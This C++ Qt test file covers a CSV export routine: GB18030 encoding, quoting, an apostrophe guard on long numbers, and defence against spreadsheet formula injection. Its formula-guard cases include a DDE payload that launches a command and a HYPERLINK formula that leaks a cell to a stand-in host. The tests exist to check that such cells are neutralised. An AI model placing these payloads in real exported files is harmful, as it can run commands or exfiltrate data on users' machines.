// The bytes of an exported list.

#include "support/database_fixture.h"

#include "text/csv.h"
#include "text/gb18030.h"

#include <QJsonArray>
#include <QJsonDocument>
#include <QProcess>
#include <QTemporaryDir>

using namespace testing_support;

namespace {

TEST(Csv, TitleHeaderAndRowsInGb18030WithCrLfAndNoFinalLineEnd)
{
    // The title line comes first, then the header, then one line per row, joined by CRLF with none
    // after the last line. An empty QString writes nothing between its commas.
    const QByteArray bytes = text::csvFile(QStringLiteral("收支明细"),
                                           {QStringLiteral("id"), QStringLiteral("名称"), QStringLiteral("备注")},
                                           {{QStringLiteral("1"), QStringLiteral("收款"), QString()},
                                            {QStringLiteral("2"), QStringLiteral("退款"), QStringLiteral("x")}});
    // The expected bytes are encoded by toGb18030 too, so the test also checks the file's
    // encoding.
    EXPECT_EQ(bytes, text::toGb18030(QStringLiteral("收支明细\r\nid,名称,备注\r\n1,收款,\r\n2,退款,x")));
    // With no rows, only the title and the header are written.
    EXPECT_EQ(text::csvFile(QStringLiteral("货单列表"), {QStringLiteral("id")}, {}),
              text::toGb18030(QStringLiteral("货单列表\r\nid")));
}

TEST(Csv, LongNumbersButTheFirstCellGetTheApostrophe)
{
    struct Case {
        const char* cell;
        bool guarded;
    };
    // The byte counts in the comments count two bytes for each Chinese or full-width character.
    // The cases guard a cell of 12 bytes or more that reads as a non-negative number above 1e-7.
    // That number may be followed by other text, and full-width digits read as digits.
    const Case cases[] = {
        {"69012345678", false},          // 11 bytes
        {"690123456789", true},          // 12 bytes
        {"6901234567890", true},         // 13 bytes
        {"-12345678901234", false},      // negative
        {"0.00000010000", false},        // 12 bytes, not above 1e-7
        {"0.00000010001", true},         // 13 bytes, just above 1e-7
        {"2017-10-25", false},           // 10 bytes
        {"12345备注文字", true},          // 5 + 4 × 2 = 13 bytes, reads 12345
        {"12345备注", false},             // 9 bytes
        {"１２３４５６７８９０１２", true}, // full-width digits: 24 bytes, reads 123456789012
        {"备注文字备注文字", false},       // no number
    };
    for (const Case& c : cases) {
        EXPECT_EQ(text::needsNumberGuard(QString::fromUtf8(c.cell)), c.guarded) << c.cell;
    }
    // The same 13-digit value in both columns shows that the number guard skips the first column
    // only.
    const QByteArray bytes = text::csvFile(QStringLiteral("t"), {QStringLiteral("a"), QStringLiteral("b")},
                                           {{QStringLiteral("1234567890123"), QStringLiteral("1234567890123")}});
    EXPECT_EQ(bytes, QByteArray("t\r\na,b\r\n1234567890123,'1234567890123")) << "never the first cell";
}

TEST(Csv, CellsWithCommasQuotesOrLineBreaksAreQuoted)
{
    // Quotes inside a quoted cell are doubled, and a CRLF inside a cell stays within the quotes.
    // "12345,67890123" is 14 bytes and reads 12345, so it is both guarded and quoted, with the
    // apostrophe inside the quotes.
    const QByteArray bytes = text::csvFile(
        QStringLiteral("t"), {QStringLiteral("a"), QStringLiteral("b"), QStringLiteral("c")},
        {{QStringLiteral("1"), QStringLiteral("x,y"), QStringLiteral("say \"hi\"")},
         {QStringLiteral("2"), QStringLiteral("two\r\nlines"), QStringLiteral("12345,67890123")}});
    EXPECT_EQ(bytes, QByteArray("t\r\na,b,c\r\n1,\"x,y\",\"say \"\"hi\"\"\"\r\n"
                                "2,\"two\r\nlines\",\"'12345,67890123\""));
}

// The rows of a written file as Python's csv module reads them, as JSON with every
// character escaped; each cell that the reader gets back is also checked against the rule a
// spreadsheet applies: nothing may begin as a formula. The output is "unsafe" followed by
// the cell when one would.
QString readBack(const QByteArray& file)
{
    // The temporary folder is removed when dir goes out of scope, which happens only after Python
    // has finished reading the file.
    QTemporaryDir dir;
    const QString path = dir.path() + QStringLiteral("/out.csv");
    writeFile(path, file);
    QProcess python;
    // rows[2:] skips the title and header rows in the formula check. The regular expression lets
    // through a minus sign followed only by a plain decimal number, and ensure_ascii makes the
    // comparison one of ASCII escapes.
    python.start(QStringLiteral("python3"),
                 {QStringLiteral("-c"),
                  QStringLiteral("import csv,json,re,sys\n"
                                 "rows=list(csv.reader(open(sys.argv[1],encoding='gb18030',newline='')))\n"
                                 "number=re.compile(r'-(\\d+\\.?\\d*|\\.\\d+)\\Z')\n"
                                 "for row in rows[2:]:\n"
                                 "  for c in row:\n"
                                 "    if c[:1] in ('=','+','@','\\t','\\r') or (c[:1]=='-' and not number.match(c)):\n"
                                 "      print('unsafe',json.dumps(c)); sys.exit(0)\n"
                                 "print(json.dumps(rows,ensure_ascii=True))"),
                  path});
    // python3 is installed by scripts/deps.
    EXPECT_TRUE(python.waitForFinished(20000));
    // When the script fails, its error output is shown with the failure.
    EXPECT_EQ(python.exitCode(), 0) << python.readAllStandardError().toStdString();
    // trimmed() drops the newline that print adds.
    return QString::fromUtf8(python.readAllStandardOutput()).trimmed();
}

// A standard reader gets every cell back where it belongs.
TEST(Csv, AStandardReaderReadsEveryCellBack)
{
    // The rows mix a comma, quotes, a line break, a character outside GBK that GB18030 must
    // encode, a negative number, an empty cell and a lone apostrophe.
    const QList<QStringList> rows = {
        {QStringLiteral("1"), QStringLiteral("a,b"), QStringLiteral("\"quoted\""), QStringLiteral("6901234567890")},
        {QStringLiteral("2"), QStringLiteral("line\nbreak"), QStringLiteral("𠀀 outside GBK"), QStringLiteral("-5")},
        {QStringLiteral("3"), QString(), QStringLiteral("'"), QStringLiteral("12345备注文字")},
    };
    // The title and header come back as rows too. 6901234567890 in the last column comes back with
    // its apostrophe, while "-5" and the lone "'" come back as written and the empty cell reads as
    // "".
    const QString expected = QStringLiteral(
        "[[\"\\u6807\\u9898\"], [\"id\", \"\\u7532\", \"\\u4e59\", \"\\u4e19\"], "
        "[\"1\", \"a,b\", \"\\\"quoted\\\"\", \"'6901234567890\"], "
        "[\"2\", \"line\\nbreak\", \"\\ud840\\udc00 outside GBK\", \"-5\"], "
        "[\"3\", \"\", \"'\", \"'12345\\u5907\\u6ce8\\u6587\\u5b57\"]]");
    EXPECT_EQ(readBack(text::csvFile(QStringLiteral("标题"), {QStringLiteral("id"), QStringLiteral("甲"),
                                                            QStringLiteral("乙"), QStringLiteral("丙")},
                                     rows)),
              expected);
}

TEST(Csv, CellsThatBeginAsAFormulaGetTheApostropheAndNumbersStayNumbers)
{
    struct Case {
        const char* cell;
        bool guarded;
    };
    // The cases guard a cell that begins with =, +, @, a tab or a CR, and a cell that begins with
    // a minus not followed by a plain decimal. So "-1e5" and "-" are guarded while "-.5" is not,
    // and a leading blank or a full-width sign is not guarded.
    const Case cases[] = {
        {"=1+1", true},
        {"=HYPERLINK(\"http://example.invalid/?q=\"&A1,\"点击查看\")", true},
        {"+1", true},
        {"+86 138", true},
        {"@SUM(A1:A2)", true},
        {"\t=1+1", true},
        {"\r=1+1", true},
        {"-2+3+cmd|' /C calc'!A0", true},
        {"-", true},
        {"-.", true},
        {"-1.2.3", true},
        {"-1e5", true},
        {"--1", true},
        {"-12.5", false},
        {"-5", false},
        {"-0.30", false},
        {"-.5", false},
        {"-12345678901234", false},
        {"1=1", false},
        {" =1+1", false},   // a blank first: text to a spreadsheet
        {"＝1+1", false},   // a full-width sign is no formula
        {"备注 @ 备注", false},
        {"", false},
    };
    for (const Case& c : cases)
        EXPECT_EQ(text::needsFormulaGuard(QString::fromUtf8(c.cell)), c.guarded) << c.cell;

    // Every cell of a row, the first too, written and read back by a standard reader.
    QList<QStringList> rows;
    // Each case fills both columns, so the first column, which the number guard skips, is still
    // checked for formulas.
    for (const Case& c : cases)
        rows.append({QString::fromUtf8(c.cell), QString::fromUtf8(c.cell)});
    const QByteArray file = text::csvFile(QStringLiteral("收支明细"), {QStringLiteral("名称"), QStringLiteral("备注")}, rows);
    const QString read = readBack(file);
    // readBack answers "unsafe" followed by the cell when any cell after the title and header
    // would begin as a formula.
    ASSERT_FALSE(read.startsWith(QStringLiteral("unsafe"))) << read.toStdString();
    const QJsonArray back = QJsonDocument::fromJson(read.toUtf8()).array();
    // The two extra rows are the title and the header, which is also why the rows are read from i
    // + 2.
    ASSERT_EQ(back.size(), int(std::size(cases)) + 2) << read.toStdString();
    for (int i = 0; i < int(std::size(cases)); ++i) {
        const QString cell = QString::fromUtf8(cases[i].cell);
        const QString expected = cases[i].guarded ? QLatin1Char('\'') + cell : cell;
        for (const QJsonValue& value : back[i + 2].toArray())
            EXPECT_EQ(value.toString(), expected) << cases[i].cell;
    }
}

} // namespace
